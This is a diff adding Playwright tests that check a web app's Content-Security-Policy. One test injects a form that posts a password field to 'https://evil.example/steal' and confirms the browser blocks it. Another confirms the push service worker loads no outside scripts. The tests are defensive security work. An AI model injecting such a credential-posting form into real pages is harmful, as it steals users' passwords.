@@ -44,3 +44,53 @@ test('the built page runs no script that it did not bring, wherever the markup c
   });
   expect(ran).toEqual([undefined, undefined, undefined]);
 });
+
+test('a form that reached the page posts nowhere and leaves the app where it was', async ({ page, context }) => {
+  const posted: string[] = [];
+  await context.route(/^https:\/\/evil\.example\//, (route) => {
+    posted.push(route.request().url());
+    return route.fulfill({ contentType: 'text/html', body: '<p>stolen</p>' });
+  });
+  await page.goto('/');
+  await expectScreen(page, 'Home');
+  const appAt = page.url();
+  const refused = await page.evaluate(async () => {
+    const violation = new Promise<string>((resolve) =>
+      document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }),
+    );
+    const box = document.createElement('div');
+    box.innerHTML = '<form action="https://evil.example/steal" method="post"><input name="password" value="Demo@1234"></form>';
+    document.body.append(box);
+    box.querySelector('form')!.submit();
+    const directive = await violation;
+    box.remove();
+    return directive;
+  });
+  expect(refused).toBe('form-action');
+  // Read from the page itself: the browser began the blocked navigation, which never commits.
+  expect(await page.evaluate(() => [location.href, document.querySelector('[data-testid="app-root"]') !== null])).toEqual([appAt, true]);
+  expect(posted).toEqual([]);
+});
+
+test('the push service worker ships with the app as one script and starts with no code from elsewhere', async ({ page, request }) => {
+  const served = await request.get(`${E2E_WEB_URL}/firebase-messaging-sw.js`);
+  expect(served.ok()).toBe(true);
+  expect(served.headers()['content-type']).toMatch(/javascript/);
+  expect(await served.text()).not.toMatch(/importScripts/);
+  await page.goto('/');
+  await expectScreen(page, 'Home');
+  const state = await page.evaluate(async () => {
+    const env = (await (await fetch('assets/env.json')).json()) as { firebase: { android: unknown } };
+    const script = new URL('firebase-messaging-sw.js', document.baseURI);
+    script.searchParams.set('config', JSON.stringify(env.firebase.android));
+    const registration = await navigator.serviceWorker.register(script.href, { scope: new URL('push-check-scope', document.baseURI).pathname });
+    const worker = (registration.installing ?? registration.waiting ?? registration.active)!;
+    await new Promise<void>((resolve) => {
+      const settled = () => worker.state === 'activated' || worker.state === 'redundant';
+      if (settled()) resolve();
+      else worker.addEventListener('statechange', () => settled() && resolve());
+    });
+    return worker.state;
+  });
+  expect(state).toBe('activated');
+});
